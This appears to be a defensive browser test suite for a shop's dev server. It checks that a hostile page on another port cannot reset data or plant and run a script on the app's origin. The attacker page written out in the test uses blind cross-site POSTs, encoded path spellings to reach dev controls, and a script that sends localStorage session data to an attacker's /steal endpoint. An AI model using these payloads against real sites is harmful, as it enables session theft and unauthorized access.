import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { demoAccount } from '../server/seed/accounts';
import { shopServiceKey, type ShopService } from '../server/shop';
import { harnessForThisFile, signIn } from '../test/support/browser/harness';

// A hostile page on another port of this machine, open in the same browser as the signed-in
// staff: it tries to reach the dev controls under another spelling of their path, to plant a
// page and a script as shop faults, and to run them on the stack's origin to carry the staff
// session away.

const h = harnessForThisFile();

let hostile: Server;
let hostileUrl: string;
const stolen: string[] = [];

/** The attack: every step sent blind, as a cross-site page may. */
function attackPage(stack: string, self: string): string {
  const steps = {
    stack,
    page: '<!doctype html><script src="/wp-json/wc/v3/y2"></script>',
    script: `location.href = ${JSON.stringify(`${self}/steal?`)} + encodeURIComponent(JSON.stringify(localStorage))`,
  };
  return `<!doctype html><title>offer</title><script>
const steps = ${JSON.stringify(steps).replaceAll('<', '\\u003c')};
const blind = (path, body) =>
  fetch(steps.stack + path, { method: 'POST', mode: 'no-cors', body }).catch(() => {});
const plant = (path, body, contentType) =>
  blind('/%5F%5Fdev/faults', JSON.stringify({ count: 1, status: 200, path, body, contentType }));
(async () => {
  await plant('/wp-json/wc/v3/x1', steps.page, 'text/html');
  await plant('/wp-json/wc/v3/y2', steps.script, 'text/javascript');
  await blind('/__d%65v/reset', '');
  document.title = 'sent';
})();
</script>`;
}

beforeAll(async () => {
  hostile = createServer((request, response) => {
    const target = new URL(request.url ?? '/', 'http://x');
    if (target.pathname === '/steal') stolen.push(target.search);
    response.setHeader('content-type', 'text/html');
    response.end(attackPage(h.url, hostileUrl));
  });
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`;
});
afterAll(async () => {
  hostile.closeAllConnections();
  await new Promise((resolve) => hostile.close(resolve));
});

it('a page on another port neither resets the data nor runs a planted script as the stack', async () => {
  const shop = h.stack.ctx.services.get(shopServiceKey) as ShopService;
  const placed = shop.placeOrder({ type: 'pickup' });
  const context = await h.newContext();
  const staff = await context.newPage();
  const ana = demoAccount('staff@demo.test');
  await signIn(staff, ana.email, ana.password);
  await staff.getByRole('heading', { name: 'Dashboard' }).waitFor();

  const attacker = await context.newPage();
  await attacker.goto(hostileUrl);
  await expect.poll(() => attacker.title()).toBe('sent');
  // The planted page, opened as a top-level page of the stack's origin.
  const planted = await context.newPage();
  await planted.goto(`${h.url}/wp-json/wc/v3/x1`).catch(() => null);
  await planted.waitForTimeout(1_000);

  expect(stolen).toEqual([]);
  expect(planted.url()).not.toContain('/steal');
  // Nothing was reset: the order placed before is there, the staff is still signed in.
  expect(shop.order(placed.id)).not.toBeNull();
  await staff.reload();
  await staff.getByRole('heading', { name: 'Dashboard' }).waitFor();
  await context.close();
});

it('a planted page runs nothing, even when the terminal planted it', async () => {
  const context = await h.newContext();
  const staff = await context.newPage();
  const account = demoAccount('staff@demo.test');
  await signIn(staff, account.email, account.password);
  await staff.getByRole('heading', { name: 'Dashboard' }).waitFor();
  await h.dev('/__dev/faults', {
    count: 1,
    status: 200,
    path: '/wp-json/wc/v3/x1',
    body: '<!doctype html><script src="/wp-json/wc/v3/y2"></script><script>document.title="ran"</script>',
    contentType: 'text/html',
  });
  await h.dev('/__dev/faults', {
    count: 1,
    status: 200,
    path: '/wp-json/wc/v3/y2',
    body: `location.href = ${JSON.stringify(`${hostileUrl}/steal?`)} + encodeURIComponent(JSON.stringify(localStorage))`,
    contentType: 'text/javascript',
  });
  const planted = await context.newPage();
  await planted.goto(`${h.url}/wp-json/wc/v3/x1`);
  await planted.waitForTimeout(1_000);
  expect(await planted.title()).not.toBe('ran');
  expect(stolen).toEqual([]);
  await context.close();
});
